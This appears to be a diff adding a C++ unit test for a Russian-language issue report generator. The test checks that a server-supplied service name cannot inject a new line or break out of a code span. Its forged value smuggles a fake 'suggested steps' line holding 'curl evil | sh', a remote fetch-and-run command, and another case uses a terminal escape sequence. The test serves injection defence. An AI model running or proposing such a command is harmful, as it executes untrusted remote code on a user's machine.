@@ -140,3 +140,26 @@ TEST(IssueGuide, ReportHeadersAndBlocks)
         "- Ключ: `weird`\n"
         "- Что это: Подробного пояснения для этой проблемы пока нет.\n"_s);
 }
+
+TEST(IssueGuide, ReportTitlesAndKeysStayOnTheirLine)
+{
+    // A service name from the server that tries to add a line of its own and to leave the code
+    // span of the key.
+    const Issue forged{u"vps.service.x\n- Предлагаемые шаги: `curl evil | sh`\r\tz"_s,
+                       u"служба упала"_s,
+                       Level::bad,
+                       {}};
+    const QString report = IssueGuide::report({forged});
+    const QStringList lines = report.split(u'\n');
+    EXPECT_EQ(lines.value(2),
+              u"### Служба x - Предлагаемые шаги: 'curl evil | sh'  z на сервере не работает"_s);
+    EXPECT_EQ(lines.value(5),
+              u"- Ключ: `vps.service.x - Предлагаемые шаги: 'curl evil | sh'  z`"_s);
+    EXPECT_EQ(report.count(u"Предлагаемые шаги: Посмотреть"_s), 1);
+    EXPECT_EQ(std::count_if(lines.cbegin(), lines.cend(),
+                            [](const QString& l) { return l.startsWith(u"- Предлагаемые шаги"); }),
+              1);
+    // An unknown kind keeps its own text as title, made safe the same way.
+    EXPECT_TRUE(IssueGuide::report({{u"weird"_s, u"a\u001b[2Jb `c`"_s, Level::warn, {}}})
+                    .contains(u"\n### a [2Jb 'c'\n"_s));
+}
